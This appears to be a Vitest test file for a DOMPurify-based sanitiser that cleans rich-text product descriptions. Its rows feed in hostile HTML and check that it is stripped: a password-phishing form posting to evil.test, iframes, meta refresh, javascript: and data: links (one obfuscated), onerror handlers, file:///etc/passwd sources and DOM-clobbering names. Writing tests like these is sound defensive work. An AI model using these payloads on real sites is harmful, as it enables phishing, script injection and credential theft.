// DOMPurify is only sound over a standards-true DOM: happy-dom lets markup through.
// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './richText'

// The expected text is the serialised DOM, so each row pins down both DOMPurify's configuration
// and the hook that importing ./richText registers. The hook explains the pictures: one without an
// alt gains alt="" after its other attributes, while the one that came with alt="图" is unchanged.
// The table row spells out its tbody because the HTML parser would insert a missing one, and the
// output would then differ from the input.
describe('the description sanitiser', () => {
  // Rows are name, input and expected output; the name only fills %s. A removed tag usually leaves
  // its content: the form goes but its paragraph stays, and the label leaves "名". Button, select
  // and textarea lose their text as well, through ADD_FORBID_CONTENTS. For addresses,
  // "javascript:" fails every alternative of the URI pattern, since its letters run straight into
  // a colon, whereas "x.png" matches up to its end. A data: picture passes DOMPurify itself and
  // loses its src only in the hook.
  it.each([
    // what descriptions are made of stays as it came
    [
      'paragraphs with inline formatting',
      '<p>品质<b>之选</b>，<em>限量</em><u>发售</u><br><span style="color:red">现货</span></p>',
      '<p>品质<b>之选</b>，<em>限量</em><u>发售</u><br><span style="color:red">现货</span></p>',
    ],
    [
      'headings and lists',
      '<h3>规格</h3><ul><li>容量</li></ul><ol><li>材质</li></ol>',
      '<h3>规格</h3><ul><li>容量</li></ul><ol><li>材质</li></ol>',
    ],
    [
      'a table',
      '<table border="1"><tbody><tr><th>尺寸</th><td colspan="2" align="center">500ml</td></tr></tbody></table>',
      '<table border="1"><tbody><tr><th>尺寸</th><td colspan="2" align="center">500ml</td></tr></tbody></table>',
    ],
    [
      'a picture sized by its style',
      '<p><img src="https://img.test/desc.jpg" style="width:100%" width="750" alt="图"></p>',
      '<p><img src="https://img.test/desc.jpg" style="width:100%" width="750" alt="图"></p>',
    ],
    ['a picture by its path', '<img src="/images/goods/desc_1.jpg">', '<img src="/images/goods/desc_1.jpg" alt="">'],
    ['a web link', '<a href="https://example.com/a" title="说明">说明</a>', '<a href="https://example.com/a" title="说明">说明</a>'],
    // style stays: the box that shows a description contains fixed and sticky positioning
    [
      'a fixed block',
      '<div style="position:fixed;inset:0;z-index:9999">盖</div>',
      '<div style="position:fixed;inset:0;z-index:9999">盖</div>',
    ],
    // forms and what would take input, with their labels
    [
      'a form with its controls',
      '<form action="https://evil.test/steal" method="post"><p>交易密码</p><input name="password" type="password"><select name="s"><option>1</option></select><textarea>备注</textarea><button type="submit">提交</button></form>',
      '<p>交易密码</p>',
    ],
    [
      'controls outside a form',
      '<input type="text" value="x"><button formaction="https://evil.test/">去</button><label for="a">名</label>',
      '名',
    ],
    [
      'frames, objects and embeds',
      '<iframe src="https://evil.test/"></iframe><object data="https://evil.test/a"></object><embed src="https://evil.test/b"><frame src="https://evil.test/c">',
      '',
    ],
    ['a style sheet', '<style>body{display:none}</style><p>好</p>', '<p>好</p>'],
    [
      'what acts on the whole page',
      '<base href="https://evil.test/"><link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0;url=https://evil.test/">',
      '',
    ],
    ['svg and math', '<svg><a href="https://evil.test/"><text>t</text></a></svg><math><mi>x</mi></math>', ''],
    // addresses
    ['a javascript: link', '<a href="javascript:alert(1)">点</a>', '<a>点</a>'],
    ['a javascript: link hidden by a tab and case', '<a href="JaVa&#x09;script:alert(1)">点</a>', '<a>点</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">点</a>', '<a>点</a>'],
    [
      'another scheme',
      '<a href="plugin://NativePlugin/webview?url=https://evil.test/">点</a><a href="tel:10086">电话</a>',
      '<a>点</a><a>电话</a>',
    ],
    [
      'a link that would open elsewhere',
      '<a href="https://example.com/" target="_top">说明</a>',
      '<a href="https://example.com/">说明</a>',
    ],
    ['a data: picture', '<img src="data:image/svg+xml,<svg/>">', '<img alt="">'],
    ['a picture of another scheme', '<img src="file:///etc/passwd"><img src="blob:https://img.test/1">', '<img alt=""><img alt="">'],
    // attributes that reach outside the description
    ['class, id and data attributes', '<p class="van-overlay" id="app" data-v-app="" aria-hidden="true">字</p>', '<p>字</p>'],
    [
      'names that would shadow the document',
      '<img name="getElementById" src="https://img.test/a.jpg"><a name="cookie">x</a>',
      '<img src="https://img.test/a.jpg" alt=""><a>x</a>',
    ],
    ['event handlers', '<p onclick="alert(1)">点</p><img src="x.png" onerror="alert(1)">', '<p>点</p><img src="x.png" alt="">'],
  ])('%s', (_, html, safe) => {
    // The comparison is on exact strings, so attribute order, quoting and the added alt all count.
    // A change to the allowlist or the hook that alters the markup in any way shows up here, even
    // where a browser would draw the same thing.
    expect(sanitizeHtml(html)).toBe(safe)
  })
})
